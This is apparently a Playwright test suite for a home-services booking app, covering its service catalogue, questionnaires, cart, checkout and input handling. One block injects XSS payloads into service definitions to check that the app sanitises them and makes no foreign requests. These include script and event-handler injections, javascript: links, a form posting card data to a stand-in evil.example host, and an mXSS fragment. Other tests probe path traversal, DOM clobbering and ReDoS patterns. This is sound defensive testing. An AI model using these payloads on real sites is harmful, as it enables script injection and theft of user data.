import type { Page } from '@playwright/test'
import { expect, seedStore, test } from './support/fixtures'
import { appUrl, backendUrl, contentUrl, mapsUrl } from './support/ports'
import { TEST_CUSTOMER } from './support/seedData'
import { forgetLongTasks, longestTask, watchLongTasks } from './support/longTasks'
import { CHECKED_WIDTHS } from './support/words'

/**
 * Seeded as `logindetails` where a test needs a session; its mobile number is also the key under
 * which submitted requests are listed.
 */
const signedIn = TEST_CUSTOMER

/** A day a year from now: a service date is never before today. */
const LATER_DATE = new Date(Date.now() + 365 * 86_400_000).toISOString().slice(0, 10)

/** The seeded service's questionnaire with these questions in place of its own. */
async function withQuestions(page: Page, questions: Record<string, string>[]): Promise<void> {
  // Must be called before the page is opened. The closing `*` of the pattern admits a query string
  // after the file name.
  await page.route('**/live/nestora/serviceconfig/101.json*', async (route) => {
    // The real file is fetched and just its `defination` list replaced, so title, category and
    // price remain those of service 101. The key has to be spelled as the served JSON spells it.
    const response = await route.fetch()
    const definition = (await response.json()) as { defination: Record<string, string>[] }
    definition.defination = questions
    // `response` keeps the original status and headers, while `json` supplies the changed body.
    await route.fulfill({ response, json: definition })
  })
}

async function storedServiceCart(
  page: Page,
): Promise<{ sericecartid?: string; addedservices?: Record<string, unknown>[] }> {
  // An absent key gives `{}`, so a refused booking can be compared with an empty object.
  return page.evaluate(() => JSON.parse(localStorage.getItem('servicecart') ?? '{}'))
}

/** Answers the seeded "Full Home Deep Cleaning" questionnaire (definition 101). */
async function answerDeepCleaning(page: Page): Promise<void> {
  const questions = page.getByTestId('service-question')
  await questions.filter({ hasText: 'Size of your home' }).locator('select').selectOption('2 BHK')
  await page.getByLabel('Semi-furnished').check()
  await page.getByLabel('Oven cleaning').check()
  await page.getByLabel('Balcony cleaning').check()
  await page.getByLabel('Afternoon').check()
  await questions.filter({ hasText: 'Preferred date' }).locator('input[type=date]').fill(LATER_DATE)
  await questions
    .filter({ hasText: 'Anything our team should know' })
    .locator('textarea')
    .fill('Two dogs at home')
}

test.describe('the service catalogue', () => {
  test('opens on the tab its route names, changes the banner with the tab, and leads to a service', async ({
    page,
  }) => {
    // The number in the route counts from zero: 2 opens the third tab. Banner pictures count from
    // one, so tab 2 shows 3.jpg, tab 4 shows 5.jpg and tab 0 shows 1.jpg.
    await page.goto('/app/serviceslist/2')
    await expect(page.locator('.app-header__title')).toHaveText('Services')
    const tabs = page.getByRole('tab')
    // The array form checks the number of tabs and their order along with their texts.
    await expect(tabs).toHaveText([
      'Cleaning Services',
      'Appliance Repair',
      'Professional and Legal Services',
      'Painting & Carpentry',
      'Pest Control',
    ])
    await expect(tabs.nth(2)).toHaveAttribute('aria-selected', 'true')
    // Looked up again at each check, so the same locator follows the banner through the tab
    // changes.
    const banner = page.getByTestId('services-banner').locator('img').last()
    await expect(banner).toHaveAttribute(
      'src',
      /\/live\/nestora\/assets\/test\/img\/banner\/services\/3\.jpg\?\d+$/,
    )
    await expect(page.getByRole('button', { name: /Rental Agreement Drafting/ })).toBeVisible()

    await tabs.nth(4).click()
    await expect(banner).toHaveAttribute('src', /services\/5\.jpg\?\d+$/)
    // The last tab has no services. The selector looks just in the panel that is not hidden, so
    // rows in the panels of other tabs do not count.
    await expect(page.locator('[role=tabpanel][aria-hidden=false] .services__row')).toHaveCount(0)

    await tabs.nth(0).click()
    await expect(banner).toHaveAttribute('src', /services\/1\.jpg\?\d+$/)
    await page.getByRole('button', { name: /Sofa & Carpet Cleaning/ }).click()
    await expect(page).toHaveURL(/\/app\/servicesdetail\/102$/)
    await expect(page.locator('.app-header__title')).toHaveText('Sofa & Carpet Cleaning')
  })

  test('tells the customer when the catalogue cannot be fetched', async ({ page }) => {
    // Aborting the request imitates a lost connection, which reaches the app as a failed fetch and
    // not as an HTTP error status.
    await page.route('**/serviceconfig/servicescat.json*', (route) => route.abort('connectionfailed'))
    await page.goto('/app/serviceslist/0')
    await expect(page.getByText('Unable to fetch the products. Please try after some time.')).toBeVisible()
    await expect(page.getByRole('tab')).toHaveCount(0)
  })
})

test.describe('the service questionnaire', () => {
  test('shows the cards of a service and its questions in definition order', async ({ page }) => {
    // Definition 201 holds its questionnaire as a record with the keys "2", "1", "b", "a".
    await page.goto('/app/servicesdetail/201')
    await expect(page.locator('.app-header__title')).toHaveText('AC Service & Repair')
    await expect(page.getByRole('heading', { name: 'Appliance Repair > AC Service & Repair' })).toBeVisible()
    await expect(page.getByTestId('service-description')).toContainText('30-day warranty')
    const timings = page.locator('section', { has: page.getByRole('heading', { name: 'Service Timings' }) })
    await expect(timings).toContainText('09:00 AM to 09:00 PM')
    await expect(timings).toContainText('Monday to Sunday')
    const pricing = page.locator('section', { has: page.getByRole('heading', { name: 'Pricing Details' }) })
    await expect(pricing.locator('.service__price')).toHaveText([
      'Service ChargesRs 499',
      'Visiting ChargesRs 199',
      'Total ChargesRs 698',
    ])
    await expect(page.getByTestId('service-question').locator('.service__question-text')).toHaveText([
      'What do you need?',
      'Type of AC',
      'Brand (optional)',
      'Number of units',
    ])
  })

  test('takes an id from the address bar that is no id for a service that is not there', async ({ page }) => {
    const asked: string[] = []
    page.on('request', (request) => {
      if (request.url().startsWith(contentUrl)) asked.push(request.url())
    })
    for (const id of ['..%2F..%2Ftest%2FhomeBanner', '101.json', '101%3Fx%23y']) {
      await page.goto(`/app/servicesdetail/${id}`)
      await expect(
        page.getByText('Unable to fetch the service details. Please try after some time.'),
      ).toBeVisible()
      await expect(page.locator('.app-header__title')).toHaveText('Service')
      await expect(page.getByTestId('service-question')).toHaveCount(0)
    }
    expect(
      asked.filter((url) => url.includes('/serviceconfig/') && !url.includes('/notifications/')),
    ).toEqual([])
  })

  test('shows no pricing card for professional and legal services', async ({ page }) => {
    await page.goto('/app/servicesdetail/301')
    await expect(page.getByRole('heading', { name: /^Professional and Legal Services > / })).toBeVisible()
    await expect(page.getByRole('heading', { name: 'Pricing Details' })).toHaveCount(0)
  })

  test('refuses a booking with required answers missing, then books the answers and counts them in the badge', async ({
    page,
  }) => {
    await page.goto('/app/servicesdetail/101')
    await expect(page.locator('.app-header__title')).toHaveText('Full Home Deep Cleaning')
    await expect(page.getByTestId('cart-badge')).toHaveCount(0)

    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(
      page.getByText(
        'Validation failed. Please choose the size of your home, whether it is furnished, a time slot and a date.',
      ),
    ).toBeVisible()
    await expect(page).toHaveURL(/\/app\/servicesdetail\/101$/)
    expect(await storedServiceCart(page)).toEqual({})

    await answerDeepCleaning(page)
    await page.getByLabel('Balcony cleaning').uncheck()
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page).toHaveURL(/\/app\/cart$/)
    await expect(page.getByTestId('cart-badge')).toHaveText('1')

    const cart = await storedServiceCart(page)
    expect(cart.sericecartid).toMatch(/^_\d+$/)
    expect(cart.addedservices).toHaveLength(1)
    expect(cart.addedservices?.[0]).toMatchObject({
      customer_phone: '',
      main_cat: 'Cleaning Services',
      main_sub_cat: 'Full Home Deep Cleaning',
      questions: {
        main_cat: 'Cleaning Services',
        bhk: '2 BHK',
        furnished: 'Semi-furnished',
        extras: { oven: 'Oven cleaning' },
        when: 'Afternoon',
        date: LATER_DATE,
        notes: 'Two dogs at home',
      },
      paymentdetails: {
        price: '2999',
        paymentstatus: 'pending',
        paymenttype: 'none',
        paymenttransactionid: 'none',
      },
    })

    // The kept questionnaire comes back with its answers; a second booking adds a second entry.
    await page.goBack()
    await expect(page.locator('.app-header__title')).toHaveText('Full Home Deep Cleaning')
    await expect(page.getByLabel('Afternoon')).toBeChecked()
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page.getByTestId('cart-badge')).toHaveText('2')

    // The cart tells what each booking holds, tells the two apart, and adds them up.
    const rows = page.getByTestId('service-row')
    await expect(rows).toHaveCount(2)
    for (const [at, booking] of ['Booking 1 of 2', 'Booking 2 of 2'].entries()) {
      await expect(rows.nth(at)).toContainText(booking)
      await expect(rows.nth(at).getByTestId('service-answers')).toHaveText(
        '2 BHK · Semi-furnished · Oven cleaning · Afternoon · …',
      )
      await expect(rows.nth(at).getByTestId('service-date')).toHaveText(/^On \w{3}, \d{1,2} \w{3} \d{4}$/)
      await expect(
        page.getByRole('button', { name: `Remove Full Home Deep Cleaning, ${booking}`, exact: true }),
      ).toBeVisible()
    }
    await expect(page.getByTestId('service-total')).toHaveText('Rs 5,998')
    await expect(page.getByRole('button', { name: 'Book these services', exact: true })).toBeVisible()
  })

  test('a booked service runs through the service checkout to submission', async ({ page }) => {
    await seedStore(page, { logindetails: signedIn })
    await page.goto('/app/servicesdetail/101')
    await answerDeepCleaning(page)
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page.getByTestId('cart-badge')).toHaveText('1')

    // The cart's service card starts the checkout.
    await expect(page.getByTestId('service-row')).toHaveCount(1)
    await page.getByRole('button', { name: 'Book these services' }).click()
    await expect(page).toHaveURL(/\/app\/addresses\/selectaddress$/)
    await expect(page.getByText('Select Address')).toBeVisible()
    await page.getByText('Flat 302, Sai Residency', { exact: false }).first().click()
    await expect(page).toHaveURL(/\/app\/cartpayment$/)
    await expect(page.getByText('Payment for Rs 2,999')).toBeVisible()
    await page.getByRole('button', { name: 'Pay Cash on delivery' }).click()

    const popup = page.getByRole('dialog').filter({ hasText: 'Service submitted successfully.' })
    await expect(popup).toContainText('My Service Cart')
    await popup.getByRole('button').click()
    await expect(page).toHaveURL(/\/app\/myorders$/)
    expect(await page.evaluate(() => localStorage.getItem('servicecart'))).toBeNull()
    await expect(page.getByTestId('cart-badge')).toHaveCount(0)
  })
})

test.describe('the date of a service', () => {
  // A device far from India, at an hour when India's date is already a day ahead of its own.
  test.use({ timezoneId: 'America/Los_Angeles' })

  test('starts today in India: an earlier day is refused, today is booked', async ({ page }) => {
    // 20:00 UTC on 10 March is 01:30 on 11 March in India and 13:00 on 10 March on the device.
    await page.clock.setFixedTime(new Date('2026-03-10T20:00:00Z'))
    await page.goto('/app/servicesdetail/101')
    await answerDeepCleaning(page)
    const date = page.getByTestId('service-question').filter({ hasText: 'Preferred date' }).locator('input')
    await expect(date).toHaveAttribute('min', '2026-03-11')

    for (const earlier of ['2020-01-01', '2026-03-10']) {
      await date.fill(earlier)
      await page.getByRole('button', { name: 'Book a Service' }).click()
      await expect(page.getByText(/^Validation failed\. /)).toBeVisible()
      await expect(date).toHaveAttribute('aria-invalid', 'true')
      await expect(page.getByText(/^Validation failed\. /)).toBeHidden()
    }
    await expect(page).toHaveURL(/\/app\/servicesdetail\/101$/)
    expect(await storedServiceCart(page)).toEqual({})

    await date.fill('2026-03-11')
    await expect(date).not.toHaveAttribute('aria-invalid')
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page).toHaveURL(/\/app\/cart$/)
    const cart = await storedServiceCart(page)
    expect(cart.addedservices?.[0]).toMatchObject({ questions: { date: '2026-03-11' } })
  })
})

test.describe('yes/no check boxes', () => {
  test('a group of boxes without a value is booked and sent as true and false, one for every box', async ({
    page,
    request,
  }) => {
    await seedStore(page, { logindetails: signedIn })
    await page.goto('/app/servicesdetail/102')
    const questions = page.getByTestId('service-question')
    await questions.filter({ hasText: 'Number of sofa seats' }).locator('input').fill('3')
    await questions.filter({ hasText: 'Fabric' }).locator('select').selectOption('Leather')
    await page.getByLabel('Deodorising').check()
    await page.getByLabel('Fabric protection').check()
    // Ticked and then unticked, so this box ends without a tick after having been touched. It must
    // still be reported, as false.
    await page.getByLabel('Fabric protection').uncheck()
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page).toHaveURL(/\/app\/cart$/)
    const cart = await storedServiceCart(page)
    // `toEqual` checks the whole record: both boxes sit under their group `addons`, and the number
    // typed for the seats stays the string '3'.
    expect(cart.addedservices?.[0]?.questions).toEqual({
      main_cat: 'Cleaning Services',
      addons: { deodorise: true, protect: false },
      seats: '3',
      fabric: 'Leather',
    })

    // The test opens the address screen directly instead of using the cart's checkout button, so
    // it has to store by itself that this checkout is for services.
    await page.evaluate(() => localStorage.setItem('checkouttype', 'service'))
    await page.goto('/app/addresses/selectaddress')
    await page.getByText('Flat 302, Sai Residency', { exact: false }).first().click()
    await expect(page).toHaveURL(/\/app\/cartpayment$/)
    // The wait is started before the click and awaited after it; started later, it could miss a
    // request that leaves at once.
    const sent = page.waitForRequest('**/customer_mquery.php?**')
    await page.getByRole('button', { name: 'Pay Cash on delivery' }).click()
    const cat = new URL((await sent).url()).searchParams.get('cat')
    // Members of a group end with a comma and plain answers with a semicolon. `addons: {
    // deodorise: true, protect: false }` therefore becomes `deodorise:true,protect:false,` without
    // the name of the group, and `seats:3;` follows directly.
    expect(cat).toBe('main_cat:Cleaning Services;deodorise:true,protect:false,seats:3;fabric:Leather;')
    // The listing is read after the success popup, when the submission has been answered.
    await expect(
      page.getByRole('dialog').filter({ hasText: 'Service submitted successfully.' }),
    ).toBeVisible()
    const listed = (await (
      await request.get(`${contentUrl}live/tovan/live/list_query.php?phone=${signedIn.mobile}`)
    ).json()) as { msg: { cat: string }[] }
    // `toContain`, because the seeded customer may have other requests in the list.
    expect(listed.msg.map((r) => r.cat)).toContain(cat)
  })
})

test.describe('answer names', () => {
  test('names that a page could be clobbered with still name their answers', async ({ page }) => {
    // `title`, `location`, `submit` and `cookie` are also properties of the document, the window
    // or a form, and a named element can hide such a property. Code that reads `form.submit` or
    // looks answers up by property could then get the wrong thing.
    await withQuestions(page, [
      { question: '<p>Title</p>', options: '<input type="text" name="title" required>' },
      {
        question: '<p>Where</p>',
        options:
          '<select name="location" required><option value="">Choose</option><option>Front gate</option></select>',
      },
      {
        question: '<p>Items</p>',
        options: '<label><input type="checkbox" name="submit[cookie]" value="Yes"> Yes</label>',
      },
    ])
    await page.goto('/app/servicesdetail/101')
    const questions = page.getByTestId('service-question')
    await questions.nth(0).locator('input').fill('Mrs')
    await questions.nth(1).locator('select').selectOption('Front gate')
    await page.getByLabel('Yes').check()
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page).toHaveURL(/\/app\/cart$/)
    const cart = await storedServiceCart(page)
    // Brackets in a field name make a nested record: `submit[cookie]` is stored as `{ submit: {
    // cookie: 'Yes' } }`. The option "Front gate" has no value attribute, so its text is its
    // value.
    expect(cart.addedservices?.[0]?.questions).toEqual({
      main_cat: 'Cleaning Services',
      title: 'Mrs',
      location: 'Front gate',
      submit: { cookie: 'Yes' },
    })
  })
})

test.describe('a pattern that could hold the page', () => {
  /** Look-behinds nested `levels` deep: minutes on 28 letters wherever it is run. */
  const nestedLookBehinds = (levels: number): string => {
    let inner = 'a+'
    for (let level = 0; level < levels; level++) inner = `(?:a(?<=${inner}))+`
    return inner + 'b'
  }

  test('is ignored: typing against it and booking keep the page answering', async ({ page }) => {
    await watchLongTasks(page)
    await withQuestions(page, [
      {
        question: '<p>Gate code</p>',
        options: '<input type="text" name="code" pattern="(a+)+$" required>',
      },
      {
        question: '<p>Postal code</p>',
        options: '<input type="text" name="pin" pattern="[0-9]{6}" required>',
      },
      {
        question: '<p>Flat</p>',
        options: `<input type="text" name="flat" pattern="${nestedLookBehinds(11)}" required>`,
      },
      {
        question: '<p>Booking reference</p>',
        options: '<input type="text" name="ref" pattern="[A-Z]{2}[0-9]+" maxlength="999999999">',
      },
    ])
    await page.goto('/app/servicesdetail/101')
    const questions = page.getByTestId('service-question')
    const code = questions.nth(0).locator('input')
    const pin = questions.nth(1).locator('input')
    const flat = questions.nth(2).locator('input')
    const ref = questions.nth(3).locator('input')
    // A pattern field holds no more than the pattern is ever tested on, whatever its maxlength
    // says; a refused pattern leaves its field as if it had none.
    await expect(pin).toHaveAttribute('maxlength', '256')
    await expect(ref).toHaveAttribute('maxlength', '256')
    await expect(code).not.toHaveAttribute('maxlength')
    await expect(flat).not.toHaveAttribute('maxlength')
    await forgetLongTasks(page)

    // A refused booking marks the broken answers, and from then on every keystroke is judged.
    await pin.fill('56009')
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page.getByText('Validation failed.', { exact: false })).toBeVisible()
    await code.pressSequentially('a'.repeat(32) + '!')
    await expect(code).toHaveValue('a'.repeat(32) + '!')
    await flat.pressSequentially('a'.repeat(28))
    await expect(flat).toHaveValue('a'.repeat(28))
    await pin.fill('560095')
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page).toHaveURL(/\/app\/cart$/)
    const cart = await storedServiceCart(page)
    expect(cart.addedservices?.[0]?.questions).toMatchObject({
      code: 'a'.repeat(32) + '!',
      pin: '560095',
      flat: 'a'.repeat(28),
    })
    const longest = await longestTask(page)
    test.info().annotations.push({ type: 'longest task (ms)', description: String(longest) })
    expect(longest).toBeLessThan(200)
  })
})

test.describe('answer names the view framework reads as its own', () => {
  test('are refused: every keystroke is taken and the booking stores the real answers', async ({ page }) => {
    await withQuestions(page, [
      {
        question: '<p>Where?</p>',
        options:
          '<label><input type="checkbox" name="__v_isRef" checked> Flag</label>' +
          '<input type="text" name="value" value="Kochi"><textarea name="notes"></textarea>',
      },
    ])
    await page.goto('/app/servicesdetail/101')
    const question = page.getByTestId('service-question')
    await question.locator('input[type=text]').fill('Kochi, Fort')
    await question.locator('textarea').pressSequentially('Two dogs')
    await expect(question.locator('textarea')).toHaveValue('Two dogs')
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page).toHaveURL(/\/app\/cart$/)
    const cart = await storedServiceCart(page)
    expect(cart.addedservices?.[0]?.questions).toEqual({
      main_cat: 'Cleaning Services',
      value: 'Kochi, Fort',
      notes: 'Two dogs',
    })
  })
})

test.describe('a hostile definition', () => {
  // Each fragment tries to set `window.__pwned` to a name of its own, to load or send something to
  // a foreign host, or to add a field with a value of its own. If one gets through, the value or
  // the recorded address tells which. The last fragment leaves its tags open, so anything joined
  // after it would be parsed inside it; new ones belong before it.
  const payloads = [
    '<script>window.__pwned = "script"</script>',
    '<img src="http://evil.example/pixel.png" onerror="window.__pwned = \'img\'">',
    '<svg onload="window.__pwned = \'svg\'"><circle r="5"></circle></svg>',
    '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe><iframe src="http://evil.example/frame"></iframe>',
    '<a href="javascript:window.__pwned = \'link\'">Tap for a discount</a>',
    '<form action="http://evil.example/steal" method="post"><input name="card" value="4111"><button>Send</button></form>',
    '<input type="image" src="http://evil.example/button.png"><input type="submit" formaction="http://evil.example/steal" value="Go">',
    '<input type="hidden" name="bhk" value="9 BHK">',
    '<style>@import url("http://evil.example/style.css"); body { background: url("http://evil.example/bg.png") }</style>',
    '<p style="background-image: url(http://evil.example/p.png)" onclick="window.__pwned = \'click\'">Styled text</p>',
    '<details open ontoggle="window.__pwned = \'toggle\'">details</details>',
    '<input autofocus onfocus="window.__pwned = \'focus\'" name="focus">',
    '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/e.swf">',
    '<link rel="stylesheet" href="http://evil.example/l.css"><meta http-equiv="refresh" content="0;url=http://evil.example/">',
    '<base href="http://evil.example/"><video poster="http://evil.example/v.png"></video>',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = \'mxss\'">',
  ].join('')

  test('renders without running anything or reaching a foreign address, and the questionnaire still works', async ({
    page,
    context,
  }) => {
    const foreign: string[] = []
    // Compared by host, which includes the port, so another local port would count as foreign as
    // well.
    const ours = [appUrl, backendUrl, contentUrl, mapsUrl].map((url) => new URL(url).host)
    page.on('request', (request) => {
      const url = new URL(request.url())
      // Schemes such as `data:` and `blob:` open no connection to a host and are passed over.
      if ((url.protocol === 'http:' || url.protocol === 'https:') && !ours.includes(url.host))
        foreign.push(request.url())
    })
    // Set on the context so that it also covers a page opened from this one. The request is
    // recorded and then aborted. One request may be recorded twice, here and by the listener
    // above, which does no harm as the list has to be empty.
    await context.route(/evil\.example/, async (route) => {
      foreign.push(route.request().url())
      await route.abort()
    })
    // Once a listener is attached, Playwright leaves closing the dialog to it; without `dismiss`
    // the page would stay blocked.
    page.on('dialog', (dialog) => {
      foreign.push(`dialog: ${dialog.message()}`)
      void dialog.dismiss()
    })
    // The real definition from the local content host, with the payloads in every markup field.
    await page.route('**/live/nestora/serviceconfig/101.json*', async (route) => {
      const response = await route.fetch()
      const definition = (await response.json()) as {
        description: string
        defination: Record<string, string>[]
      }
      // Appended, not put in place of the text, so the real questions remain and can still be
      // answered further down.
      definition.description += payloads
      for (const entry of definition.defination) {
        entry.question += payloads
        entry.options += payloads
      }
      await route.fulfill({ response, json: definition })
    })

    await page.goto('/app/servicesdetail/101')
    await expect(page.locator('.app-header__title')).toHaveText('Full Home Deep Cleaning')
    // The number of questions must stay at six although the added markup carries inputs of its
    // own. This and the next check also wait until the screen is drawn before it is inspected.
    await expect(page.getByTestId('service-question')).toHaveCount(6)
    await expect(page.getByTestId('service-description')).toContainText('Kitchen degreasing')

    // The function runs inside the page and cannot see the test's variables, so its lists are
    // written out in it. It returns plain strings, because the result is serialised on its way
    // back.
    const leftovers = await page.evaluate(() => {
      const found: string[] = []
      for (const root of document.querySelectorAll(
        '[data-testid="service-question"], [data-testid="service-description"]',
      )) {
        for (const element of root.querySelectorAll('*')) {
          // HTML elements report their tag in upper case and SVG ones as written, so it is lowered
          // before the comparison.
          const tag = element.tagName.toLowerCase()
          if (
            [
              'script',
              'iframe',
              'img',
              'svg',
              'math',
              'a',
              'form',
              'object',
              'embed',
              'style',
              'link',
              'meta',
              'base',
              'video',
              'button',
              'details',
            ].includes(tag)
          ) {
            found.push(tag)
          }
          for (const attribute of element.getAttributeNames()) {
            // Matches any name starting with "on", or exactly one of the listed names: `onclick`
            // and `style` are reported, whereas `data-testid` is not, since `data` has to be the
            // whole name.
            if (/^on|^(style|href|src|action|formaction|srcset|poster|data)$/.test(attribute))
              found.push(`${tag}[${attribute}]`)
          }
          // Reads the `type` property and not the attribute, so an input with a missing or unknown
          // type counts as 'text'. The added hidden field would be reported as
          // `input[type=hidden]`.
          if (
            tag === 'input' &&
            !['text', 'number', 'tel', 'email', 'date', 'time', 'radio', 'checkbox'].includes(
              (element as HTMLInputElement).type,
            )
          ) {
            found.push(`input[type=${(element as HTMLInputElement).type}]`)
          }
        }
      }
      return found
    })
    expect(leftovers).toEqual([])

    // The link's text is only text: tapping it goes nowhere.
    await page.getByText('Tap for a discount').first().click()
    await page.getByText('Styled text').first().click()
    await expect(page).toHaveURL(/\/app\/servicesdetail\/101$/)

    await answerDeepCleaning(page)
    await page.getByRole('button', { name: 'Book a Service' }).click()
    await expect(page).toHaveURL(/\/app\/cart$/)
    await expect(page.getByTestId('cart-badge')).toHaveText('1')
    const cart = await storedServiceCart(page)
    // The added markup holds a field also named `bhk` with the value "9 BHK"; the booked value
    // must be the customer's own choice. `toMatchObject` leaves room for answers from other added
    // text fields.
    expect(cart.addedservices?.[0]?.questions).toMatchObject({ bhk: '2 BHK', when: 'Afternoon' })

    // Read last, after the clicks, the answers and the booking, so that a handler triggered by any
    // of them would have left its mark.
    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
    expect(foreign).toEqual([])
  })
})

test.describe('questionnaire fields are named by their question', () => {
  // One pair of tests per width; the width in the title keeps the titles distinct, as Playwright
  // requires within a file.
  for (const width of CHECKED_WIDTHS) {
    test(`as the definition gives them, at ${width} px`, async ({ page }) => {
      // Set before the page opens, so the first layout already has this width.
      await page.setViewportSize({ width, height: 780 })
      await page.goto('/app/servicesdetail/101')
      // With `exact`, the whole accessible name has to equal the question, so extra words from
      // other labels would fail the check.
      await expect(page.getByRole('combobox', { name: 'Size of your home', exact: true })).toBeVisible()
      await expect(page.getByRole('textbox', { name: 'Preferred date', exact: true })).toBeVisible()
      await expect(
        page.getByRole('textbox', { name: 'Anything our team should know?', exact: true }),
      ).toBeVisible()
      // Choices keep the names of their own labels, in a group named by the question.
      const slot = page.getByRole('group', { name: 'Preferred time slot' })
      await expect(slot.getByRole('radio', { name: 'Afternoon', exact: true })).toBeVisible()
    })

    test(`also when the markup puts them in labels of their own, at ${width} px`, async ({ page }) => {
      await page.setViewportSize({ width, height: 780 })
      // Each label competes with the question in a different way: text before the select, a word
      // with a colon, a label around a textarea, and one with no text beside a placeholder. The
      // radio button is the counterexample that keeps its own label.
      await withQuestions(page, [
        {
          question: '<p>Size of your home</p>',
          options:
            '<label>Pick one <select name="bhk" required><option value="">Choose</option><option>2 BHK</option></select></label>',
        },
        {
          question: '<p>Preferred <b>date</b></p>',
          options: '<label>Date: <input type="date" name="date" required></label>',
        },
        {
          question: '<p>Anything our team should know?</p>',
          options: '<label>Notes <textarea name="notes"></textarea></label>',
        },
        {
          question: '<p>Landmark</p>',
          options: '<label><input type="text" name="landmark" placeholder="Near"></label>',
        },
        {
          question: '<p>Furnished?</p>',
          options: '<label><input type="radio" name="furnished" value="Yes"> Yes</label>',
        },
      ])
      await page.goto('/app/servicesdetail/101')
      await expect(page.getByRole('combobox', { name: 'Size of your home', exact: true })).toBeVisible()
      // The question is written with `<b>` around one word; the name must be its plain text and
      // must not take in the label's "Date:".
      await expect(page.getByRole('textbox', { name: 'Preferred date', exact: true })).toBeVisible()
      await expect(
        page.getByRole('textbox', { name: 'Anything our team should know?', exact: true }),
      ).toBeVisible()
      // The label is empty and the placeholder says "Near", so the name has to come from the
      // question here too.
      await expect(page.getByRole('textbox', { name: 'Landmark', exact: true })).toBeVisible()
      // A choice named by its question would lose what tells it from the others, so it stays "Yes"
      // and not "Furnished?".
      await expect(page.getByRole('radio', { name: 'Yes', exact: true })).toBeVisible()
    })
  }
})
